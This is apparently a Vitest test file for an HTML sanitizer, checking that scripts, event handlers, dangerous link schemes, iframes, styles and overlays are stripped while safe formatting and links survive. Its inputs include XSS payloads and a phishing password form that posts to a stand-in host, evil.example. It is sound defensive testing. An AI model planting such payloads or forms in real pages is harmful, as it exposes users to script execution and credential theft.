// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { safeHtml } from './safeHtml.ts'

/**
 * The order of the attributes matters because results are compared as whole strings: the hook sets
 * `target` first and `rel` second, after the `href` that was kept.
 */
const OPENED_SAFELY = 'target="_blank" rel="noopener noreferrer"'

describe('safeHtml', () => {
  // What happens to an element's text depends on the element. A `script` goes together with its
  // content, so "before" and "after" close up to "beforeafter", while a link or bold text loses
  // only the attribute.
  it.each([
    ['<img src=x onerror=alert(1)>', ''],
    ['before<script>alert(1)</script>after', 'beforeafter'],
    ['<a href="javascript:alert(1)">open</a>', '<a>open</a>'],
    ['<b onclick="alert(1)" onmouseover="alert(2)">bold</b>', '<b>bold</b>'],
    ['<svg><script>alert(1)</script></svg>x', 'x'],
    ['<iframe src="https://example.com"></iframe>x', 'x'],
  ])('removes what could run code: %s', (markup, cleaned) => {
    expect(safeHtml(markup)).toBe(cleaned)
  })

  // Elements outside the allow-list are unwrapped rather than dropped: "Card ", the text area's
  // "n" and the option's "a" join to "Card na". A `style` element is the exception, its rules
  // vanish with it.
  it.each([
    [
      'a password box posting elsewhere',
      'Please confirm: <form action="https://evil.example/steal" method="post">Password <input type="password" name="password"><button>Sign in</button></form>',
      'Please confirm: Password Sign in',
    ],
    ['a style sheet that hides the real form', 'Hello<style>#username, form { display: none }</style>', 'Hello'],
    ['a box laid over the page by classes and styles', '<div class="position-fixed w-100 h-100" style="z-index: 9999">Pay here</div>', 'Pay here'],
    ['an id standing in for the page’s own field', '<span id="username" name="password">x</span>', '<span>x</span>'],
    ['a picture fetched from elsewhere', 'Seen<img src="https://tracker.example/pixel.gif">', 'Seen'],
    ['a text area, select and label', '<label>Card <textarea>n</textarea><select><option>a</option></select></label>', 'Card na'],
  ])('keeps only the text of %s', (_case, markup, cleaned) => {
    expect(safeHtml(markup)).toBe(cleaned)
  })

  // None of these addresses matches `ALLOWED_URI_REGEXP`, so `href` goes. The hook then returns
  // early, which is why the bare `<a>` gains no `target` or `rel` either.
  it.each([
    ['a data address', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['a relative address', '<a href="/profile">x</a>'],
    ['an app scheme', '<a href="intent://scan#Intent;scheme=zxing;end">x</a>'],
    ['a script address hidden by case and spaces', '<a href=" JavaScript:alert(1)">x</a>'],
  ])('takes the address off a link to %s', (_case, markup) => {
    expect(safeHtml(markup)).toBe('<a>x</a>')
  })

  it('keeps formatting, and web and mail links, which open in a page that cannot reach back', () => {
    // The link arrives with its own `target` and `rel`. Neither is in `ALLOWED_ATTR`, so both are
    // dropped before the hook writes its values.
    expect(
      safeHtml('Due <b>today</b>, <i>see</i> <a href="https://example.com/help" target="_self" rel="opener">help</a> or <a href="mailto:support@example.com">write</a><br>'),
    ).toBe(
      `Due <b>today</b>, <i>see</i> <a href="https://example.com/help" ${OPENED_SAFELY}>help</a> or <a href="mailto:support@example.com" ${OPENED_SAFELY}>write</a><br>`,
    )
    expect(safeHtml('<p>One</p><ul><li><strong>two</strong></li></ul>')).toBe('<p>One</p><ul><li><strong>two</strong></li></ul>')
  })

  it('turns nothing into the empty text', () => {
    expect(safeHtml(null)).toBe('')
    expect(safeHtml(undefined)).toBe('')
  })
})
